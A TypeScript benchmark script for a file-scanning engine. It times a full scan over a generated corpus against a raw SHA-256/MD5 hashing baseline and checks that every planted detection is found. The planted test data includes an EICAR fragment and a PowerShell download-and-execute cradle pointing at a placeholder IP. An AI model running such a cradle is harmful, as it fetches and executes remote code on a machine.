// Full custom scan through the engine over a generated corpus, against the machine's raw SHA-256 + MD5
// rate over the same files on every core, measured in the same run. Prints one JSON line.
// Both sides digest the same bytes: the first 64 MiB of each file.
import { createHash } from 'node:crypto';
import {
  closeSync,
  mkdirSync,
  mkdtempSync,
  openSync,
  readdirSync,
  readSync,
  rmSync,
  writeFileSync,
} from 'node:fs';
import { availableParallelism, tmpdir } from 'node:os';
import { join } from 'node:path';
import { monitorEventLoopDelay } from 'node:perf_hooks';
import { isMainThread, parentPort, Worker, workerData } from 'node:worker_threads';
import { DIGEST_LIMIT, EICAR_MARKER } from '../app/engine/judge.js';
import { createEngine } from '../app/engine/quorvex.engine.js';
import type { ScanResult } from '../app/engine/types.js';

const KiB = 1024;
const MiB = 1024 * KiB;
const SMALL_FILES = 20000;
const FOLDERS = 200;
const MEDIUM_FILES = 200;
const LARGE_FILES = 4;
const ROUNDS = 3;
const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/a.ps1")';

/** Baseline thread: SHA-256 + MD5 of the first 64 MiB of each file it takes from the shared counter. */
function hashFiles(files: string[], next: Int32Array): number {
  const buf = Buffer.allocUnsafe(MiB);
  let bytes = 0;
  for (let i = Atomics.add(next, 0, 1); i < files.length; i = Atomics.add(next, 0, 1)) {
    const f = files[i]!;
    const fd = openSync(f, 'r');
    const sha = createHash('sha256');
    const md5 = createHash('md5');
    let read = 0;
    while (read < DIGEST_LIMIT) {
      const n = readSync(fd, buf, 0, Math.min(buf.length, DIGEST_LIMIT - read), read);
      if (n === 0) break;
      sha.update(buf.subarray(0, n));
      md5.update(buf.subarray(0, n));
      read += n;
    }
    closeSync(fd);
    sha.digest();
    md5.digest();
    bytes += read;
  }
  return bytes;
}

if (!isMainThread) {
  const { files, next } = workerData as { files: string[]; next: SharedArrayBuffer };
  parentPort!.postMessage(hashFiles(files, new Int32Array(next)));
} else {
  await main();
}

/** Raw digest rate over the files on every core: one thread per core, each taking the next file. */
async function baseline(files: string[]): Promise<{ ms: number; bytes: number }> {
  const next = new SharedArrayBuffer(4);
  const t = performance.now();
  const bytes = await Promise.all(
    Array.from(
      { length: availableParallelism() },
      () =>
        new Promise<number>((resolve, reject) => {
          const w = new Worker(new URL(import.meta.url), { workerData: { files, next } });
          w.once('message', (b: number) => resolve(b));
          w.once('error', reject);
        }),
    ),
  );
  return { ms: performance.now() - t, bytes: bytes.reduce((a, b) => a + b, 0) };
}

function makeCorpus(root: string): { planted: number } {
  let seed = 7;
  const rand = (n: number) => {
    seed = (seed * 1103515245 + 12345) & 0x7fffffff;
    return seed % n;
  };
  const pool = Buffer.alloc(8 * MiB);
  for (let i = 0; i < pool.length; i += 4) pool.writeUInt32LE(rand(0x7fffffff) * 2 + rand(2), i);
  const slice = (size: number) => {
    const off = rand(pool.length - Math.min(size, pool.length));
    if (size <= pool.length) return Buffer.from(pool.subarray(off, off + size));
    const out = Buffer.allocUnsafe(size);
    for (let o = 0; o < size; o += pool.length) pool.copy(out, o, 0, Math.min(pool.length, size - o));
    out.writeUInt32LE(rand(0x7fffffff), 0);
    return out;
  };
  // About 200 folders, nested up to four levels.
  const folders: string[] = [];
  for (let i = 0; i < FOLDERS; i++) {
    const parent = i < 10 ? root : folders[rand(folders.length)]!;
    const dir = join(parent, `d${i}`);
    mkdirSync(dir, { recursive: true });
    folders.push(dir);
  }
  let planted = 0;
  const plant = (buf: Buffer, i: number) => {
    // Every 250th file carries a planted text, within the first 128 KiB.
    if (i % 250 !== 0) return;
    const text = Buffer.from(i % 500 === 0 ? `X5O!P%@AP ${EICAR_MARKER}!$H+H*` : CRADLE);
    text.copy(buf, Math.min(rand(512), buf.length - text.length));
    planted++;
  };
  for (let i = 0; i < SMALL_FILES; i++) {
    const buf = slice(KiB + rand(15 * KiB + 1));
    plant(buf, i);
    writeFileSync(join(folders[i % FOLDERS]!, `f${i}.bin`), buf);
  }
  for (let i = 0; i < MEDIUM_FILES; i++) {
    const buf = slice(MiB + rand(3 * MiB + 1));
    plant(buf, i * 25);
    writeFileSync(join(folders[(i * 7) % FOLDERS]!, `m${i}.bin`), buf);
  }
  for (let i = 0; i < LARGE_FILES; i++) {
    const buf = slice(100 * MiB);
    plant(buf, i * 500);
    writeFileSync(join(folders[i * 31]!, `l${i}.bin`), buf);
  }
  return { planted };
}

async function main(): Promise<void> {
  const dir = mkdtempSync(join(tmpdir(), 'qv-bench-scan-'));
  const corpus = join(dir, 'corpus');
  const engine = createEngine({ dataRoot: join(dir, 'data'), home: join(dir, 'home'), env: {} });
  try {
    const { planted } = makeCorpus(corpus);
    const files = (readdirSync(corpus, { recursive: true }) as string[])
      .map((f) => join(corpus, f))
      .filter((f) => f.endsWith('.bin'));
    await engine.init();
    await engine.stopWatch();

    // Alternating rounds, best of each, so a burst of load from elsewhere on the machine skews neither side.
    let base = { ms: Infinity, bytes: 0 };
    let ms = Infinity;
    let result: ScanResult | null = null;
    let lagP99 = 0;
    let lagMax = 0;
    for (let round = 0; round < ROUNDS; round++) {
      const b = await baseline(files);
      if (b.ms < base.ms) base = b;
      const lag = monitorEventLoopDelay({ resolution: 1 });
      lag.enable();
      const t = performance.now();
      const reply = await engine.scanPaths([corpus]);
      const took = performance.now() - t;
      lag.disable();
      if ('error' in reply) throw new Error(reply.error);
      if (reply.detected !== planted)
        throw new Error(`found ${reply.detected} of ${planted} planted detections`);
      lagP99 = Math.max(lagP99, lag.percentile(99) / 1e6);
      lagMax = Math.max(lagMax, lag.max / 1e6);
      if (took < ms) {
        ms = took;
        result = reply;
      }
    }
    if (!result) throw new Error('no scan ran');

    const mbPerS = base.bytes / MiB / (ms / 1000);
    const baselineMbPerS = base.bytes / MiB / (base.ms / 1000);
    process.stdout.write(
      JSON.stringify({
        bench: 'full-scan',
        files: result.scanned,
        filesPerS: Math.round(result.scanned / (ms / 1000)),
        mbPerS: Math.round(mbPerS),
        detected: result.detected,
        planted,
        detectionsMatch: result.detected === planted,
        baselineFilesPerS: Math.round(files.length / (base.ms / 1000)),
        baselineMbPerS: Math.round(baselineMbPerS),
        ratio: Number((mbPerS / baselineMbPerS).toFixed(2)),
        scanMs: Math.round(ms),
        baselineMs: Math.round(base.ms),
        loopLagP99Ms: Number(lagP99.toFixed(2)),
        loopLagMaxMs: Number(lagMax.toFixed(2)),
        rounds: ROUNDS,
        cores: availableParallelism(),
      }) + '\n',
    );
  } finally {
    await engine.dispose();
    rmSync(dir, { recursive: true, force: true });
  }
}
